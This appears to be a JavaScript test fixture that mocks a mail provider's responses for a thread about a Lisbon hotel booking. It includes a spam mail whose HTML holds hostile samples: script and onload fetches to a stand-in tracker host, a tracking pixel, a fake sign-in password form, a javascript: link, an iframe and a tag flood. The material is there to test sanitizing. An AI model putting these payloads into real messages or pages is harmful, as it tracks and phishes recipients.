// The sample's mails in full, as the mail provider gives them.
import { OWNER_ADDRESS } from "./environment.mjs";

const THREAD = "thread-lisbon";
const ADA = "Ada Moreau <ada@example.test>";
const CARLA = "Carla Ruiz <carla@example.test>";

const encode = (text) => Buffer.from(text).toString("base64url");
const part = (mimeType, text) => ({ mimeType, filename: "", body: { data: encode(text) } });

function mail(name, from, subject, parts) {
  const headers = { From: from, To: OWNER_ADDRESS, Subject: subject, "Message-ID": `<${name}@example.test>` };
  return {
    id: `source-${name}`,
    threadId: THREAD,
    payload: {
      mimeType: "multipart/mixed",
      filename: "",
      headers: Object.entries(headers).map(([header, value]) => ({ name: header, value })),
      parts,
    },
  };
}

const QUESTION = "The hotel holds our rooms until Friday. Shall I confirm?";

/** All that a stranger might try, and half a megabyte of tags that never end. */
const HOSTILE_HTML = `<html><head>
<script>parent.postMessage("script", "*"); fetch("https://tracker.example.test/script")</script>
<link rel="stylesheet" href="https://tracker.example.test/style.css">
<meta http-equiv="refresh" content="0;url=https://tracker.example.test/refresh"></head>
<body onload="fetch('https://tracker.example.test/load')" background="https://tracker.example.test/back.png">
<img src="https://tracker.example.test/pixel.gif?who=owner" onerror="parent.document.title = 'taken'">
<form action="https://tracker.example.test/form"><input name="password"><button>Sign in again</button></form>
<a href="https://tracker.example.test/click?who=owner">Claim your night</a>
<a href="javascript:alert(1)">Unsubscribe</a> <a href="https://owner:secret@tracker.example.test/">Help</a>
<iframe src="https://tracker.example.test/frame"></iframe>${"<a ".repeat(180_000)}</body></html>`;

const MAILS = [
  mail("m1", ADA, "Lisbon in spring", [
    part("text/plain", `${QUESTION}\n\nAda`),
    part(
      "text/html",
      `<html><head></head><body><p>${QUESTION}</p><p><a href="https://hotel.example.test/rooms">See the rooms</a></p><blockquote>Which hotel do you like?</blockquote></body></html>`,
    ),
    { mimeType: "application/pdf", filename: "itinerary.pdf", body: { attachmentId: "attachment-1" } },
  ]),
  mail("m10", CARLA, "You have won", [
    part("text/plain", "You have won a free night! Claim it today."),
    part("text/html", HOSTILE_HTML),
  ]),
  // The others have no text of their own: the index tells it.
  ...["m4", "m5", "m6", "m7"].map((name) => mail(name, ADA, "Re: Lisbon in spring", [])),
  mail("m8", `Owner <${OWNER_ADDRESS}>`, "Re: Lisbon in spring", []),
  mail("m11", CARLA, "Rental agreement", []),
];

export const findMail = ({ userId, id, format }) =>
  userId === "me" && format === "full" ? MAILS.find((each) => each.id === id) : undefined;
